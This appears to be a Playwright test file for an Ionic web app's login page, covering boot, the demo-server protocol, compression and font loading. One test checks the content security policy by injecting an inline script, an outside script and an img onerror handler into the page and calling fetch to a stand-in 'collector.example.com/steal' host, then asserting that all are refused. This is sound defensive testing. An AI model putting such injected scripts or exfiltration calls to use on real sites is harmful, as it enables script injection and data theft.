import { test, expect, expectAccessible, shot } from './fixtures';

test('the app boots on the login route without a console error', async ({ page, demo, consoleErrors }) => {
  await page.goto('/');
  await expect(page).toHaveURL(/\/login$/);
  await expect(page.locator('ion-app')).toBeVisible();
  await expect(page.locator('ion-router-outlet')).toBeAttached();
  await shot(page, 'boot');
  // The picture is stretched over the whole page, as on the menus, not cropped.
  expect(await page.locator('page-login ion-content').evaluate((c) => getComputedStyle(c).getPropertyValue('--background'))).toContain('100% 100%');
  await expectAccessible(page, 'login page');
  expect(await page.evaluate(() => document.documentElement.lang)).toBe('en');
  expect(consoleErrors).toEqual([]);
});

test('a page reaches the demo server with the app protocol', async ({ page, demo }) => {
  await page.goto('/login');
  const reply = await page.evaluate(async (url) => {
    const post = (body: object) => fetch(`${url}/JSON?${Date.now()}`, {
      method: 'POST', headers: { 'Content-type': 'application/x-www-form-urlencoded' }, body: JSON.stringify(body),
    }).then((r) => r.json());
    const id = '{00000000-0000-4000-8000-000000000001}';
    const login = await post({ id, method: 'LoginService.Login', params: { aUserID: 'demo', aPassword: 'demo' } });
    const user = await post({ id, method: 'Rent.GetUserInfo', params: {} });
    return { login: login.result.Result, name: user.result.Result.FullName };
  }, demo.url);
  expect(reply).toEqual({ login: true, name: 'Demo User' });
  // The app's own calls (the footer asks the database name at start) travel under another client id.
  const own = (await demo.calls()).filter((c) => c.id === '{00000000-0000-4000-8000-000000000001}');
  expect(own.map((c) => c.method)).toEqual(['LoginService.Login', 'Rent.GetUserInfo']);
});

test('the page policy runs the app and its stylesheet, and stops script and calls from elsewhere', async ({ page, consoleErrors }) => {
  await page.goto('/login');
  await expect(page.locator('page-login .login-button')).toBeVisible();
  // The stylesheet switches itself on through its one allowed handler.
  expect(await page.locator('link[rel="stylesheet"]').first().evaluate((l: HTMLLinkElement) => l.media)).toBe('all');
  expect(consoleErrors).toEqual([]);

  const blocked = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
    const w = window as unknown as Record<string, number>;
    const inline = document.createElement('script');
    inline.textContent = 'window.__inline = 1';
    document.body.append(inline);
    const outside = document.createElement('script');
    outside.src = 'https://scripts.example.com/x.js';
    document.body.append(outside);
    document.body.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.__handler = 1" onload="window.__handler = 1">');
    const call = await fetch('https://collector.example.com/steal').then(() => 'sent', () => 'refused');
    await new Promise((r) => setTimeout(r, 300));
    return { ran: [w['__inline'], w['__handler']].filter(Boolean).length, call, violations: [...new Set(violations)].sort() };
  });
  expect(blocked).toEqual({ ran: 0, call: 'refused', violations: ['connect-src', 'script-src-attr', 'script-src-elem'] });
});

test('the built app goes out gzip-compressed, pictures as they are, plain to a client without gzip', async ({ page }) => {
  const encodings: Record<string, string> = {};
  page.on('response', (r) => {
    const path = new URL(r.url()).pathname;
    const kind = /\.js$/.test(path) ? 'script' : /\.css$/.test(path) ? 'style' : /\.json$/.test(path) ? 'texts' : /\.jpg$/.test(path) ? 'picture' : path === '/login' ? 'page' : '';
    if (kind) encodings[kind] = r.headers()['content-encoding'] ?? 'none';
  });
  await page.goto('/login');
  await expect(page.locator('page-login .login-button')).toBeVisible();
  await expect.poll(() => Object.keys(encodings).sort()).toEqual(['page', 'picture', 'script', 'style', 'texts']);
  expect(encodings).toEqual({ page: 'gzip', script: 'gzip', style: 'gzip', texts: 'gzip', picture: 'none' });

  const plain = await page.request.get('/login', { headers: { 'accept-encoding': 'identity' } });
  expect(plain.headers()['content-encoding']).toBeUndefined();
  expect(await plain.text()).toContain('<app-root');
});

test('the first page fetches no document font; a drawn document gets the shipped ones', async ({ page }) => {
  const fonts: string[] = [];
  page.on('request', (r) => {
    if (r.resourceType() === 'font') fonts.push(new URL(r.url()).pathname);
  });
  await page.goto('/login');
  await expect(page.locator('page-login .login-button')).toBeVisible();
  await page.waitForLoadState('networkidle');
  expect(fonts).toEqual([]);

  await page.goto('/dev/document-signing?doc=contract&page=1&lang=3');
  await expect(page.locator('.host-status')).toHaveText(/drawn/);
  await expect.poll(() => fonts.filter((f) => f.startsWith('/assets/fonts/')).length).toBeGreaterThan(0);
});
